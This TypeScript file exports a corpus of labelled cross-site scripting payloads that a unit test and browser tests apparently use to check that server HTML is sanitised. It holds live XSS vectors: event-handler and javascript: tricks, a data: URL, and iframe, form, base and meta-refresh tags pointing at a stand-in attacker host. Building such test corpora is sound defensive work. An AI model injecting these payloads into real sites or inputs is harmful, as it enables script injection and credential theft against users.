// Hostile HTML that server bodies must not carry through: shared by the
// unit test and the demo backend's override in browser tests.
export const XSS_CORPUS: [string, string][] = [
  ['script', '<script>window.__pwned = 1</script>'],
  ['img onerror', '<img src="x" onerror="window.__pwned = 2">'],
  ['svg onload', '<svg onload="window.__pwned = 3"><circle r="4"/></svg>'],
  ['entity-encoded javascript: link', '<a href="&#106;avascript:window.__pwned=4">a</a>'],
  ['mixed-case javascript: link', '<a href="JaVaScRiPt:window.__pwned=5">b</a>'],
  ['data: link', '<a href="data:text/html,<script>parent.__pwned=6</script>">c</a>'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['object', '<object data="https://evil.example/x.swf"></object>'],
  ['form', '<form action="https://evil.example/steal"><input name="p"><button>go</button></form>'],
  ['position:fixed style', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">cover</div>'],
  ['base', '<base href="https://evil.example/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['style url()', '<p style="background:url(https://evil.example/track.png)">bg</p>'],
  ['style element', '<style>body{display:none}</style>'],
]
